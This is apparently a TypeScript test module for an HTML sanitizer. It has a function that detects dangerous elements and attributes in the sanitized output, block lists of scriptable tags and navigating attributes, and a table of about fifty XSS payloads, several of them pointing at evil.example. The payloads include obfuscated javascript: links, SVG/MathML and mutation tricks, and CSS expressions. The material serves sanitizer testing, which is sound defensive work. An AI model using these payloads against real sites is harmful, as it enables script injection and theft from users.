/*
 * Judges sanitised HTML by what a browser would build from it, and supplies the markup to try.
 * `dangers` parses a body into a detached document, walks its elements and attributes, and returns
 * a text for each finding, so an empty list means that no check matched. The two name lists feed
 * its element and attribute checks. The payload table is separate data: a caller sanitises an
 * entry first and hands the result to `dangers`. Control stripping and the style rule come from
 * the sanitizer's own module, so a change there moves this judgement too.
 */
import { isUnsafeStyle, withoutControls } from "../utils/html_sanitizer";

/** Elements that run script, load another document or navigate by themselves. */
export const SCRIPTABLE_TAGS = [
  "script",
  "iframe",
  "frame",
  "object",
  "embed",
  "style",
  "form",
  "base",
  "meta",
  "link",
  "map",
  "area",
  "input",
  "button",
];

/** Attributes that load a document or send the page somewhere. */
export const NAVIGATING_ATTRS = ["srcdoc", "usemap", "formaction", "action", "formtarget", "target", "ping"];

/** Everything in a sanitised body that could run script, judged on the DOM a browser builds from it. */
export function dangers(safeHtml: string): string[] {
  // A document made this way has no window, so parsing markup that slipped through neither runs
  // its handlers nor loads its images in the test page.
  const doc = document.implementation.createHTMLDocument("");
  doc.body.innerHTML = safeHtml;
  const found: string[] = [];
  for (const el of doc.body.querySelectorAll("*")) {
    // The HTML parser lowercases tag and attribute names, so `<DIV ONMOUSEOVER=…>` arrives as
    // `div` with `onmouseover`, and the lowercase lists and the "on" prefix below match it.
    const tag = el.localName;
    if (SCRIPTABLE_TAGS.includes(tag)) found.push(`<${tag}>`);
    // Any SVG or MathML element counts by its namespace alone, whatever its attributes. A script
    // inside an svg is therefore reported twice, as `<script>` and as `foreign <script>`.
    if (el.namespaceURI !== "http://www.w3.org/1999/xhtml") found.push(`foreign <${tag}>`);
    for (const attr of el.attributes) {
      // Entities are already decoded by the parser; whitespace, control characters and case are
      // removed here. The value `  jAvA&#x09;sCrIpT&#58;alert(1)` thus becomes
      // `javascript:alert(1)` before the test. The pattern is not anchored, so it also matches a
      // scheme in the middle of a value, such as inside a style's `url(…)`.
      const value = withoutControls(attr.value.replace(/\s/g, "")).toLowerCase();
      if (attr.name.startsWith("on")) found.push(`${tag}[${attr.name}]`);
      if (/(?:java|vb)script:|data:text\/html/.test(value)) found.push(`${tag}[${attr.name}]=${attr.value}`);
      // The checks are independent, so one attribute can add several texts. A button with
      // `formaction="javascript:alert(1)"` yields `<button>`, then
      // `button[formaction]=javascript:alert(1)`, then `button[formaction]`.
      if (NAVIGATING_ATTRS.includes(attr.name)) found.push(`${tag}[${attr.name}]`);
      // The style rule gets the raw value, not the squeezed and lowercased copy used above.
      if (attr.name === "style" && isUnsafeStyle(attr.value)) found.push(`${tag}[style]=${attr.value}`);
    }
  }
  return found;
}

/**
 * Pairs of a label and the markup to sanitise. Several entries leave tags or quotes unclosed, so
 * their result depends on how the HTML parser repairs them; tidying the markup would change the
 * case. Within these template literals `\\` stands for one backslash in the markup.
 */
export const XSS_PAYLOADS: Array<[string, string]> = [
  ["script element", `<p>前</p><script>alert(1)</script><p>后</p>`],
  ["script with src", `<script src="https://evil.example/x.js"></script>`],
  ["unclosed script", `<p>A<script>alert(1)`],
  ["img onerror", `<img src=x onerror="alert(1)">`],
  ["source onerror", `<video><source onerror="alert(1)"></video>`],
  ["upper-case handler", `<DIV ONMOUSEOVER="alert(1)">悬停</DIV>`],
  ["details ontoggle", `<details open ontoggle=alert(1)>`],
  ["javascript: link", `<a href="javascript:alert(1)">点我</a>`],
  ["obfuscated javascript: link", `<a href="  jAvA&#x09;sCrIpT&#58;alert(1)">点我</a>`],
  [
    "entity-encoded javascript: link",
    `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">x</a>`,
  ],
  ["vbscript: link", `<a href="vbscript:msgbox(1)">x</a>`],
  ["data:text/html link", `<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>`],
  ["javascript: image", `<img src="javascript:alert(1)">`],
  ["svg onload", `<svg onload=alert(1)><circle r=5></circle></svg>`],
  ["svg script", `<svg><script>alert(1)</script></svg>`],
  [
    "svg animate href",
    `<svg><a><animate attributeName=href values=javascript:alert(1) /><text y=20>x</text></a></svg>`,
  ],
  [
    "svg use of a data document",
    `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='alert(1)' /></svg>#x"/></svg>`,
  ],
  ["math href", `<math><mi xlink:href="javascript:alert(1)">x</mi></math>`],
  ["math mglyph style confusion", `<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>`],
  ["noscript mutation", `<noscript><p title="</noscript><img src=x onerror=alert(1)>">`],
  ["svg style comment mutation", `<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">`],
  ["srcdoc iframe", `<iframe srcdoc="<script>alert(1)</script>"></iframe>`],
  ["javascript: iframe", `<iframe src="javascript:alert(1)"></iframe>`],
  ["object data", `<object data="javascript:alert(1)"></object>`],
  ["embed", `<embed src="https://evil.example/x.swf">`],
  ["form action", `<form action="javascript:alert(1)"><button>提交</button></form>`],
  ["button formaction", `<button formaction="javascript:alert(1)">x</button>`],
  ["meta refresh", `<meta http-equiv="refresh" content="0;url=javascript:alert(1)">`],
  ["base href", `<base href="javascript:alert(1)//">`],
  ["style element", `<style>body{background:url("javascript:alert(1)")}</style>`],
  ["style expression", `<div style="width: expression(alert(1))">x</div>`],
  ["style javascript: url", `<div style="background-image: url('javascript:alert(1)')">x</div>`],
  ["escaped style expression", `<div style="width: ex\\70 ression(alert(1))">x</div>`],
  ["style comment split", `<div style="width: expr/**/ession(alert(1))">x</div>`],
  ["style binding", `<div style="-moz-binding: url(https://evil.example/x.xml#x)">x</div>`],
  ["style import", `<div style="@import 'https://evil.example/x.css'">x</div>`],
  ["template smuggling", `<template><script>alert(1)</script></template>`],
  ["attribute breaking quote", `<img src="x" alt="\`\\"><img src=x onerror=alert(1)>">`],
  [
    "area with a foreign link",
    `<map name="m"><area shape="rect" coords="0,0,99,99" href="https://evil.example/"></map>`,
  ],
  ["area with a script link", `<map name="m"><area href="javascript:alert(1)" coords="0,0,9,9"></map>`],
  ["image bound to a map", `<img src="a.png" usemap="#m"><map name="m"><area href="//evil.example"></map>`],
  ["object bound to a map", `<object usemap="#m"></object>`],
  ["image input with formaction", `<input type="image" src="a.png" formaction="https://evil.example/">`],
  [
    "formaction outside a form",
    `<button form="f" formaction="https://evil.example/" formtarget="_top">x</button>`,
  ],
  [
    "srcdoc with a link to the top",
    `<iframe srcdoc="<a href='https://evil.example' target='_top'>x</a>"></iframe>`,
  ],
  ["frameset", `<frameset><frame src="https://evil.example/"></frameset>`],
  ["base of another host", `<base href="https://evil.example/"><a href="/login">登录</a>`],
  ["base target", `<base target="_top"><a href="https://www.example.com/">x</a>`],
  [
    "link to the top window",
    `<a href="https://evil.example/" target="_top" ping="https://evil.example/p">x</a>`,
  ],
];
